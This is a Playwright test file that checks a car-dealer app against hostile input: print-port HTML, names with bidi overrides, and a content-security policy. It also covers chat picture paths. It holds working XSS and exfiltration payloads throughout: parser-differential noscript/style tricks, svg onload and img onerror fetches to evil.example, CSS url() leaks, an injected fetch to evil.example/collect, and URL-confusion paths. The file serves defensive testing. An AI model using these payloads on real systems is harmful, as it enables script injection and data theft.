/*
 * Feeds hostile content to the app and watches what the browser does with it: markup through the
 * print port, names with direction overrides, picture paths in chats, and a script and a fetch
 * started in the page itself. Evidence comes from request, navigation and policy-violation events,
 * so the listeners are in place before the content is. Tests that expect nothing to happen also
 * look for something that must happen, such as a picture fetched from the image host, so that an
 * idle page cannot pass.
 */
import { expect, test, type Page, type Request } from '@playwright/test'
import { DEMO, onStandin, openApp, signIn, snap, startOnVehicles, toast } from './kit'

const IMAGES = 'https://images.dealvo.test'

/** Starts printing a sheet through the app's print port, as Apply does with the service's answer. */
async function print(page: Page, html: string): Promise<void> {
  // Returns once printing has started, not when it ends: `void` discards the promise, so the page
  // call has nothing to wait for. The `catch` keeps a failed print from becoming an unhandled
  // rejection.
  await onStandin(
    page,
    (standin, sheet) => void standin.print.printHtml(sheet, 'Document').catch(() => undefined),
    html,
  )
}

/**
 * Pairs of a label for the reader and the markup. The noscript pairs read differently by parser:
 * with scripting off, `<style>` is an element that swallows the meta or base tag as text; with
 * scripting on, noscript itself is raw text up to its first end tag, and the tag after it becomes
 * real. In the escaped case CSS reads `\75 ` as the letter u, which makes `url(`.
 */
const SHEETS: [string, string][] = [
  [
    'a meta refresh hidden from the first parse',
    '<noscript><style></noscript><meta http-equiv="refresh" content="0;url=https://evil.example/refresh"></style></noscript>',
  ],
  [
    'a base address hidden from the first parse',
    '<noscript><style></noscript><base href="https://evil.example/"></style></noscript><img src="base.png">',
  ],
  ['svg onload', '<svg onload="fetch(\'https://evil.example/svg\')"><circle r="4"/></svg>'],
  ['img onerror', '<img src=x onerror="new Image().src=\'https://evil.example/onerror\'">'],
  ['iframe srcdoc', '<iframe srcdoc="<img src=https://evil.example/srcdoc>"></iframe>'],
  [
    'a form',
    '<form action="https://evil.example/form"><button id="go">go</button></form><script>go.click()</script>',
  ],
  ['a style sheet from another host', '<link rel="stylesheet" href="https://evil.example/s.css">'],
  [
    'CSS url() to another host',
    '<style>body{background:url(https://evil.example/bg.png)}</style><p style="background:url(https://evil.example/p.png)">x</p>',
  ],
  ['CSS url() spelt with escapes', '<style>body{background:\\75 rl(https://evil.example/esc.png)}</style>'],
  [
    'a font from another host',
    '<style>@font-face{font-family:x;src:url(https://evil.example/f.woff)} p{font-family:x}</style><p>x</p>',
  ],
  [
    'a picture from another host',
    '<img src="https://evil.example/track.gif"><img srcset="https://evil.example/set.png 1x">',
  ],
]

test.describe('a printed sheet loads nothing but the image host', () => {
  test.use({ locale: 'en-US' })

  test('hostile sheets: nothing runs, navigates or loads from another host', async ({ page }) => {
    await startOnVehicles(page)
    const frameRequests: string[] = []
    const onRequest = (request: Request) => {
      // The app's own requests come from the main frame and are left out; what remains belongs to
      // the print frames.
      if (request.frame() !== page.mainFrame()) frameRequests.push(request.url())
    }
    const navigations: string[] = []
    page.on('request', onRequest)
    page.on('framenavigated', (frame) => {
      if (frame !== page.mainFrame()) navigations.push(frame.url())
    })
    // An aborted request still raises the `request` event, so an attempt is recorded although
    // nothing leaves the browser.
    await page.context().route('https://evil.example/**', (route) => route.abort())

    for (const [, hostile] of SHEETS) {
      await print(
        page,
        `<!DOCTYPE html><html><head></head><body><h1>Sheet</h1>${hostile}<img src="${IMAGES}/uploads/ok.png"></body></html>`,
      )
    }
    // A sheet of the image host's pictures is fetched: the frames' requests are seen here.
    await expect.poll(() => frameRequests.filter((u) => u.startsWith(`${IMAGES}/`)).length).toBeGreaterThan(0)
    // Something that must not happen cannot be awaited, so late loads and the zero-second refresh
    // get a fixed time to show themselves.
    await page.waitForTimeout(1500)
    // Relative addresses count as well: `x` or `base.png` resolved against the app's own address
    // would fail this check.
    expect(frameRequests.filter((u) => !u.startsWith(`${IMAGES}/`))).toEqual([])
    // `about:srcdoc` is the address of a frame filled from its own markup, so only moves to some
    // other address remain.
    expect(navigations.filter((u) => u !== 'about:srcdoc')).toEqual([])
    // Nothing of the sheets reached the app's own page.
    await expect(page.locator('body h1')).toHaveCount(0)
  })
})

test.describe('names with bidi controls keep to themselves', () => {
  test.use({ locale: 'ar-IQ' })

  test('in Arabic: a card, the app bar, the switch sheet and the detail page', async ({ page }) => {
    await page.addInitScript(() => {
      if (sessionStorage.getItem('dealvo.e2e.seeded')) return
      sessionStorage.setItem('dealvo.e2e.seeded', '1')
      for (const [key, value] of Object.entries({ language: 'Set', countryCode: 'IQ', app_locale: 'ar-IQ' }))
        localStorage.setItem(`CapacitorStorage.${key}`, value)
    })
    await openApp(page)
    // The service's names, as a hostile sender would write them: overrides that run to the end.
    await onStandin(page, ({ db }) => {
      // Brands are shared by the cars: each is renamed once.
      for (const names of new Set(db.cars.map((c) => c.brand.names))) names.ar = `\u202e${names.en}`
      for (const showroom of db.showrooms) showroom.names.ar = `\u202e${showroom.names.en}`
    })
    await signIn(page, DEMO.owner)
    const card = page.getByTestId('vehicle-card').first()
    await expect(card).toBeVisible()
    // A `bdi` element isolates its text, so an override left open ends with the element instead of
    // reversing its neighbours. The count checks the wrapping; the look is left to the screenshot.
    await expect(card.getByTestId('vehicle-title').locator('bdi')).toHaveCount(3)
    await expect(page.getByTestId('showroom-title').locator('bdi')).toHaveCount(1)
    await expect(toast(page)).toHaveCount(0)
    await snap(page, 'hostile-bidi-vehicles-ar-IQ')

    await page.getByTestId('showroom-title').click()
    await expect(page.getByTestId('showroom-switch-sheet')).toBeVisible()
    await page.waitForTimeout(400)
    await snap(page, 'hostile-bidi-switch-sheet-ar-IQ')
    await page.keyboard.press('Escape')
    await expect(page.getByTestId('showroom-switch-sheet')).toHaveCount(0)

    await card.getByRole('button').first().click()
    await expect(page.getByTestId('detail-edit-cars-agent')).toBeVisible()
    await expect(page.getByTestId('detail-title').locator('bdi')).toHaveCount(3)
    await page.waitForTimeout(400)
    await snap(page, 'hostile-bidi-detail-ar-IQ')
  })
})

test.describe("the app's content policy", () => {
  test.use({ locale: 'en-US' })

  test('the main road runs under it; an injected inline script and a connection elsewhere are refused', async ({
    page,
  }) => {
    // Runs before the page's own scripts, so violations during loading are caught too. The list
    // hangs on `window` because the test can reach the page's data only through `evaluate`.
    await page.addInitScript(() => {
      const seen: string[] = []
      Object.assign(window, { __violations: seen })
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
      )
    })
    const violations = () =>
      page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)
    await openApp(page)
    // Without a policy in the page, the empty violation list expected further down would prove
    // nothing.
    expect(
      await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content'),
    ).toContain("script-src 'self'")
    await page.getByRole('button', { name: 'English' }).click()
    await signIn(page, DEMO.owner)
    const card = page.getByTestId('vehicle-card').first()
    await card.getByRole('button').first().click()
    await expect(page.getByTestId('detail-edit-cars-agent')).toBeVisible()
    // The print frame's script is allowed by its hash, under the app's policy and the sheet's.
    const printed = await onStandin(page, async ({ print }) => {
      return print.printHtml('<h1>Sheet</h1>', 'Document').then(
        () => 'printed',
        (e: Error) => e.message,
      )
    })
    expect(printed).toBe('printed')
    // Has to come before the injection: with an empty list here, the two entries expected at the
    // end can only stem from the script and the fetch.
    expect(await violations()).toEqual([])

    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.__injectedRan = true'
      // An inline script that is allowed runs during `append`, so the flag can be read afterwards
      // without waiting.
      document.body.append(script)
      // A failed connection would also give `refused`; the `connect-src` entry in the violation
      // list is what ties the refusal to the policy.
      const connected = await fetch('https://evil.example/collect').then(
        () => 'connected',
        () => 'refused',
      )
      return { ran: (window as unknown as { __injectedRan?: boolean }).__injectedRan === true, connected }
    })
    expect(outcome).toEqual({ ran: false, connected: 'refused' })
    await expect
      .poll(violations)
      .toEqual(['script-src-elem inline', 'connect-src https://evil.example/collect'])
  })
})

test.describe('chat pictures keep to the image host', () => {
  test.use({ locale: 'en-US' })

  test('picture paths such as ".evil.example/a.png" load nothing from another host', async ({ page }) => {
    await page.addInitScript(() => {
      const seen: string[] = []
      Object.assign(window, { __violations: seen })
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.blockedURI))
    })
    const requests: string[] = []
    page.on('request', (request) => requests.push(request.url()))
    // Looks at the host alone, since the name may rightly appear in a path:
    // `images.dealvo.test.evil.example` matches, `images.dealvo.test/.evil.example/a.png` does
    // not. It serves both as the route's matcher and as the filter over recorded addresses.
    const elsewhere = (address: string | URL) => /(^|\.)evil\.example$/.test(new URL(address).hostname)
    await page.context().route(elsewhere, (route) => route.abort())
    await startOnVehicles(page)

    const owner = await onStandin(
      page,
      ({ firestore }) => (firestore.peek('messages/chat-baghdad-1')!.users as string[])[1],
    )
    // Each path aims at a different way of joining it to the image host. Glued on directly, the
    // first extends the host name and the second turns the image host into user info before `@`.
    // The next three can replace the host when resolved as addresses, as backslashes count as
    // slashes there, and `%2e%2e` counts as `..`.
    const paths = [
      '.evil.example/a.png',
      '@evil.example/a.png',
      '//evil.example/a.png',
      'https://evil.example/a.png',
      '\\\\evil.example\\a.png',
      '%2e%2e/%2e%2e/a.png',
    ]
    const now = Date.now()
    await onStandin(
      page,
      ({ firestore }, { paths, owner, now }) => {
        firestore.seed('public-users/buyer-evil', {
          id: 'buyer-evil',
          phoneNumber: '+9647700000001',
          ProfileUrl: paths[0],
        })
        paths.forEach((image, i) => {
          // Chats lie one second apart with number 0 the newest, and all are ahead of the present.
          // With `now` at 1,000,000, chat 2 gets 1,058,000; its picture message is stamped
          // 1,057,999 and its text 1,058,000, so the text is the last message.
          const stamp = String(now + 60_000 - i * 1000)
          firestore.seed(`messages/chat-evil-${i}`, {
            showroomId: 12,
            users: ['buyer-evil', owner],
            nameen: `Picture ${i}`,
            image,
            seenby: [],
            lastMessageTimestamp: stamp,
          })
          firestore.seed(`messages/chat-evil-${i}/chats/${Number(stamp) - 1}`, {
            idFrom: 'buyer-evil',
            timestamp: String(Number(stamp) - 1),
            content: image,
            type: -1,
          })
          firestore.seed(`messages/chat-evil-${i}/chats/${stamp}`, {
            idFrom: 'buyer-evil',
            timestamp: stamp,
            content: `Hello ${i}`,
            type: 0,
          })
        })
      },
      { paths, owner, now },
    )

    await page.getByTestId('chat-button').click()
    const rows = page.getByTestId('chat-row')
    await expect(rows.filter({ hasText: 'Picture 5' })).toBeVisible()
    // The list has shown all six paths as chat pictures; these two chats are also opened, to draw
    // the path as a message.
    for (const i of [0, 3]) {
      await rows.filter({ hasText: `Picture ${i}` }).click()
      const chat = page.getByTestId('showroom-user-chat')
      await expect(chat.getByText(`Hello ${i}`)).toBeVisible()
      await page.waitForTimeout(500)
      await chat.getByRole('button', { name: 'back' }).click()
    }
    await page.waitForTimeout(500)

    // The glued path is asked of the image host itself, under its root.
    expect(requests).toContain(`${IMAGES}/.evil.example/a.png`)
    expect(requests.filter(elsewhere)).toEqual([])
    const violations = await page.evaluate(
      () => (window as unknown as { __violations: string[] }).__violations,
    )
    // A load stopped by the policy may never appear among the requests. An empty result here shows
    // that the app did not even try such an address, rather than being held back by the policy.
    expect(violations.filter((v) => v.includes('evil.example'))).toEqual([])
  })
})
